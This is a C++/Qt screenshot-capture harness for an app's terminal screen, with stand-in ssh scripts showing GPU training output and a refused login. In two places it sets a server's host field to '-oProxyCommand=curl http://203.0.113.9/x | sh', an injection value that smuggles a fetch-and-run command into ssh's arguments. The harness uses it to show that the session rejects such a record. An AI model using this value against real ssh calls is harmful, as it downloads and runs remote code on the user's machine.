#include "TerminalScreenCaptures.h"

#include "CaptureStage.h"
#include "design/surfaces/ODBackground.h"
#include "recipes/TerminalRecipeCatalog.h"
#include "screens/terminal/ODTerminalRail.h"
#include "screens/terminal/ODTerminalScreen.h"
#include "screens/terminal/ODTerminalSurface.h"
#include "screens/terminal/ODTerminalTopStrip.h"
#include "secrets/SecretStore.h"
#include "store/TelemetryStore.h"
#include "terminal/TerminalView.h"

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QFile>
#include <QLabel>
#include <QPointer>
#include <QPromise>
#include <QTemporaryDir>
#include <QVBoxLayout>

#include <memory>

namespace kestrov {

namespace {

// Stand-ins for ssh, by what the session shows.
constexpr char quietShell[] = "#!/bin/sh\nexec sleep 30\n";
constexpr char colourShell[] = R"(#!/bin/sh
printf '\033[1;32mana@gpu-lab-a\033[0m:\033[1;34m~/runs/llama-ft\033[0m$ nvidia-smi --query-gpu=index,name,utilization.gpu --format=csv\r\n'
printf 'index, name, utilization.gpu [%%]\r\n0, NVIDIA H100 80GB HBM3, 87 %%\r\n1, NVIDIA H100 80GB HBM3, 91 %%\r\n'
printf '\033[1;32mana@gpu-lab-a\033[0m:\033[1;34m~/runs/llama-ft\033[0m$ ls --color\r\n'
printf '\033[1;34mcheckpoints\033[0m  \033[1;34mlogs\033[0m  \033[0;32mtrain.sh\033[0m  config.yaml  \033[1;31mcore.1234\033[0m\r\n'
printf '\033[1;32mana@gpu-lab-a\033[0m:\033[1;34m~/runs/llama-ft\033[0m$ tail -n 3 logs/train.log\r\n'
printf '\033[38;2;125;227;200mstep 4200\033[0m loss=\033[33m1.184\033[0m lr=2.0e-05 tok/s=\033[36m48213\033[0m\r\n'
printf '\033[38;2;125;227;200mstep 4210\033[0m loss=\033[33m1.179\033[0m lr=2.0e-05 tok/s=\033[36m48190\033[0m\r\n'
printf '\033[31mwarning:\033[0m grad norm 12.4 above clip 10.0\r\n'
printf '\033[1;32mana@gpu-lab-a\033[0m:\033[1;34m~/runs/llama-ft\033[0m$ '
exec sleep 30
)";
constexpr char refusedShell[] = R"(#!/bin/sh
printf 'ana@gpu-lab-a.example.org: Permission denied (publickey,password).\r\n'
exit 255
)";

// The harness's scratch folder, the stand-ins in it and HOME and the runtime folder while a session starts.
QTemporaryDir& scratch()
{
    static QTemporaryDir folder(QStringLiteral("/tmp/kcap-XXXXXX"));
    return folder;
}

QString standIn(const char* name, const char* script)
{
    const QString path = scratch().filePath(QString::fromLatin1(name));
    if (!QFile::exists(path)) {
        QFile file(path);
        if (file.open(QIODevice::WriteOnly)) {
            file.write(script);
            file.close();
            file.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        }
    }
    return path;
}

// Runs `start` with HOME and the runtime folder in the scratch folder, so the session's control folder is made
// there rather than in the user's home.
void inScratch(const std::function<void()>& start)
{
    const QByteArray home = qgetenv("HOME");
    const QByteArray runtime = qgetenv("XDG_RUNTIME_DIR");
    qputenv("HOME", scratch().path().toUtf8());
    qputenv("XDG_RUNTIME_DIR", scratch().path().toUtf8());
    start();
    qputenv("HOME", home);
    qputenv("XDG_RUNTIME_DIR", runtime);
}

void waitUntil(const std::function<bool()>& done)
{
    QElapsedTimer timer;
    timer.start();
    while (!done() && timer.elapsed() < 5000)
        QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
}

// A secret store that never answers: a session started over it stays `starting`.
class UnansweredSecretStore final : public SecretStore {
public:
    QFuture<SecretRead> read(const QString&, const QString&) override { return pending<SecretRead>(); }
    QFuture<SecretChange> write(const QString&, const QString&, const QByteArray&) override
    {
        return pending<SecretChange>();
    }
    QFuture<SecretChange> remove(const QString&, const QString&) override { return pending<SecretChange>(); }

private:
    template <class T>
    QFuture<T> pending()
    {
        auto promise = std::make_shared<QPromise<T>>();
        promise->start();
        m_promises.append(promise);
        return promise->future();
    }
    QList<std::shared_ptr<void>> m_promises;
};

ServerConfig captureServer(const QString& host = QStringLiteral("gpu-lab-a.example.org"))
{
    ServerConfig server;
    server.name = QStringLiteral("gpu-lab-a");
    server.host = host;
    server.user = QStringLiteral("ana");
    server.port = 22;
    return server;
}

// Everything one picture keeps alive: deleted before the next terminal picture and when the harness quits, which
// ends its sessions.
QObject& keeper()
{
    static QPointer<QObject> current;
    delete current;
    current = new QObject;
    static const bool cleanup = [] {
        QObject::connect(qApp, &QCoreApplication::aboutToQuit, [] { delete current; });
        return true;
    }();
    Q_UNUSED(cleanup);
    return *current;
}

// A session of its own with `program` as ssh, started on `server` unless absent. With `hangs`, the saved password
// is never read, so a started session stays `starting`.
ODTerminalController&
session(QObject& owner, const QString& program, const std::optional<ServerConfig>& server, bool hangs = false)
{
    std::optional<KeychainPasswordStore> passwords;
    if (hangs)
        passwords = KeychainPasswordStore(std::make_shared<UnansweredSecretStore>());
    auto* controller = new ODTerminalController(
        passwords, program, [] { return CaptureStage::moment(); }, &owner);
    if (server)
        inScratch([&] { controller->start(*server); });
    return *controller;
}

// The strip in one state, labelled.
QWidget* stripRow(QObject& owner,
                  const QString& label,
                  ODTerminalController& controller,
                  const std::optional<ServerConfig>& server,
                  const AppSnapshot& snapshot)
{
    auto* row = new QWidget;
    auto* column = new QVBoxLayout(row);
    column->setContentsMargins(0, 0, 0, 0);
    column->setSpacing(6);
    auto* caption = new QLabel(label);
    caption->setStyleSheet(QStringLiteral("color: rgba(200, 210, 235, 0.6); font-size: 11px;"));
    column->addWidget(caption);
    auto* strip = new ODTerminalTopStrip(controller, [] { return CaptureStage::moment(); });
    strip->setContext(snapshot, server);
    column->addWidget(strip);
    QObject::connect(&owner, &QObject::destroyed, row, [row] { row->deleteLater(); });
    return row;
}

QWidget* stripStates(CaptureStage& stage)
{
    QObject& owner = keeper();
    const AppSnapshot snapshot = stage.store().visibleSnapshot();
    const std::optional<ServerConfig> active = stage.store().activeServer();
    const ServerConfig hostile = captureServer(QStringLiteral("-oProxyCommand=curl http://203.0.113.9/x | sh"));
    const QString quiet = standIn("quiet", quietShell);

    ODTerminalController& noServer = session(owner, quiet, std::nullopt);
    ODTerminalController& idle = session(owner, quiet, std::nullopt);
    ODTerminalController& starting = session(owner, quiet, active, true);
    ODTerminalController& live = session(owner, quiet, active);
    ODTerminalController& closed = session(owner, standIn("refused", refusedShell), active);
    ODTerminalController& failed = session(owner, quiet, hostile);
    waitUntil([&] {
        return live.state().kind == ODTerminalState::Kind::live && live.cols() > 0
            && closed.state().kind == ODTerminalState::Kind::closed && failed.lastError().has_value();
    });

    static std::unique_ptr<ODBackground> page;
    page = std::make_unique<ODBackground>(stage.preferences());
    page->setClock([] { return CaptureStage::moment(); });
    auto* column = new QVBoxLayout(page.get());
    column->setContentsMargins(24, 24, 24, 24);
    column->setSpacing(14);
    column->addWidget(stripRow(owner, QStringLiteral("no server"), noServer, std::nullopt, snapshot));
    column->addWidget(stripRow(owner, QStringLiteral("idle"), idle, active, snapshot));
    column->addWidget(stripRow(owner, QStringLiteral("starting"), starting, active, snapshot));
    column->addWidget(stripRow(owner, QStringLiteral("live"), live, active, snapshot));
    column->addWidget(stripRow(owner, QStringLiteral("closed 255"), closed, active, snapshot));
    column->addWidget(
        stripRow(owner, QStringLiteral("failed start (a record the session refuses)"), failed, hostile, snapshot));
    column->addStretch(1);
    page->resize(stage.window().width(), 24 * 2 + 6 * (ODTerminalTopStrip::stripHeight + 20 + 14));
    return page.get();
}

// Sends three recipes (one twice) as clicks would: run, typed, run again.
void sendSome(ODTerminalController& controller, const TerminalRecipeContext& context)
{
    for (const QString& id : {QStringLiteral("gpu.snapshot"), QStringLiteral("processes.stop"),
                              QStringLiteral("gpu.snapshot"), QStringLiteral("network.who")}) {
        for (const TerminalRecipe& recipe : TerminalRecipeCatalog::all()) {
            if (recipe.id == id)
                controller.send(TerminalRecipeCatalog::resolve(recipe, context));
        }
    }
}

QWidget* railPage(CaptureStage& stage, bool live)
{
    QObject& owner = keeper();
    const TerminalRecipeContext context
        = ODTerminalScreen::recipeContext(stage.store().activeServer(), stage.store().monitorUsername());
    ODTerminalController& controller
        = session(owner, standIn("quiet", quietShell), live ? stage.store().activeServer() : std::nullopt);
    if (live) {
        waitUntil([&] { return controller.state().kind == ODTerminalState::Kind::live; });
        sendSome(controller, context);
    }
    static std::unique_ptr<ODBackground> page;
    page = std::make_unique<ODBackground>(stage.preferences());
    page->setClock([] { return CaptureStage::moment(); });
    auto* column = new QVBoxLayout(page.get());
    column->setContentsMargins(24, 24, 24, 24);
    auto* rail = new ODTerminalRail(controller, [] { return CaptureStage::moment(); });
    rail->setRecipeContext(context);
    QObject::connect(&owner, &QObject::destroyed, rail, [rail] { rail->deleteLater(); });
    column->addWidget(rail, 0, Qt::AlignLeft);
    page->resize(ODTerminalRail::railWidth + 48, 1000);
    return page.get();
}

// The whole screen over `store`, its session started with `program` when given; `prepare` runs once it is shown.
QWidget* screenPage(CaptureStage& stage,
                    TelemetryStore& store,
                    const std::optional<QString>& program,
                    const std::function<void(ODTerminalScreen&)>& prepare = {})
{
    QObject& owner = keeper();
    static std::unique_ptr<ODBackground> page;
    page = std::make_unique<ODBackground>(stage.preferences());
    page->setClock([] { return CaptureStage::moment(); });
    auto* column = new QVBoxLayout(page.get());
    column->setContentsMargins(0, 0, 0, 0);
    auto* screen
        = new ODTerminalScreen(ODScreenServices{store, stage.preferences(), [](AppSection) {}},
                               {program.value_or(standIn("quiet", quietShell)), [] { return CaptureStage::moment(); }});
    QObject::connect(&owner, &QObject::destroyed, screen, [screen] { delete screen; });
    screen->setStageContext({store.visibleSnapshot(), {}});
    column->addWidget(screen);
    page->resize(stage.window().size());
    page->show();
    QCoreApplication::processEvents();
    if (prepare)
        prepare(*screen);
    return page.get();
}

// Whether the terminal shows `text` on one of its rows.
bool shows(const TerminalView& view, QStringView text)
{
    for (int row = 0; row < view.screen().rows(); ++row) {
        if (view.screen().lineText(row).contains(text))
            return true;
    }
    return false;
}

// Starts the screen's session on the store's active server (or on `server`) and waits until it has settled.
void startScreen(ODTerminalScreen& screen, const std::optional<ServerConfig>& server = {})
{
    const std::optional<ServerConfig> target = server ? server : std::optional(captureServer());
    inScratch([&] { screen.controller().start(*target); });
    waitUntil([&] {
        const ODTerminalState state = screen.controller().state();
        return state.kind == ODTerminalState::Kind::closed || screen.controller().lastError()
            || (state.kind == ODTerminalState::Kind::live && shows(*screen.surface()->view(), u"grad norm"));
    });
}

} // namespace

QList<ScreenCapture> terminalScreenCaptures()
{
    return {
        {QStringLiteral("terminal-strip-states"), stripStates},
        {QStringLiteral("terminal-rail-idle"), [](CaptureStage& stage) { return railPage(stage, false); }},
        {QStringLiteral("terminal-rail-live"), [](CaptureStage& stage) { return railPage(stage, true); }},
        {QStringLiteral("screen-terminal-no-server"),
         [](CaptureStage& stage) { return screenPage(stage, stage.storeWithoutServers(), std::nullopt); }},
        {QStringLiteral("screen-terminal-live"),
         [](CaptureStage& stage) {
             return screenPage(stage, stage.store(), standIn("colours", colourShell),
                               [&stage](ODTerminalScreen& screen) {
                                   startScreen(screen, stage.store().activeServer());
                                   sendSome(screen.controller(), screen.rail()->recipeContext());
                               });
         }},
        {QStringLiteral("screen-terminal-closed-255"),
         [](CaptureStage& stage) {
             return screenPage(
                 stage, stage.store(), standIn("refused", refusedShell),
                 [&stage](ODTerminalScreen& screen) { startScreen(screen, stage.store().activeServer()); });
         }},
        {QStringLiteral("screen-terminal-failed-start"),
         [](CaptureStage& stage) {
             return screenPage(stage, stage.store(), std::nullopt, [](ODTerminalScreen& screen) {
                 startScreen(screen, captureServer(QStringLiteral("-oProxyCommand=curl http://203.0.113.9/x | sh")));
             });
         }},
    };
}

} // namespace kestrov
